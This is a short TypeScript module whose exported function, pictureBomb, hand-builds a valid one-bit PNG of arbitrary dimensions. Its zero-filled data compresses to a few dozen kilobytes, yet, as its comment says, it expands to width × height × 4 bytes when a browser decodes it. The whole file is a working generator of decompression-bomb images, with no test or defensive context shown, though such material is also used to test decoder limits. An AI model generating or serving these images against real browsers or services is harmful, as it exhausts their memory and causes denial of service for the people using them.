import { crc32, deflateSync } from 'node:zlib';

function chunk(type: string, data: Uint8Array): Buffer {
  const out = Buffer.alloc(12 + data.length);
  out.writeUInt32BE(data.length, 0);
  out.write(type, 4, 'ascii');
  out.set(data, 8);
  out.writeUInt32BE(crc32(out.subarray(4, 8 + data.length)), 8 + data.length);
  return out;
}

/**
 * A well-formed PNG of `width` × `height` black pixels at one bit a pixel: a few dozen kilobytes
 * on the wire, `width` × `height` × 4 bytes once a browser decodes it.
 */
export function pictureBomb(width: number, height: number): Buffer {
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header[8] = 1; // bit depth
  header[9] = 0; // colour type: grey
  // Every row is its filter byte (none) and zeros.
  const raw = Buffer.alloc((Math.ceil(width / 8) + 1) * height);
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', deflateSync(raw, { level: 9 })),
    chunk('IEND', new Uint8Array(0)),
  ]);
}
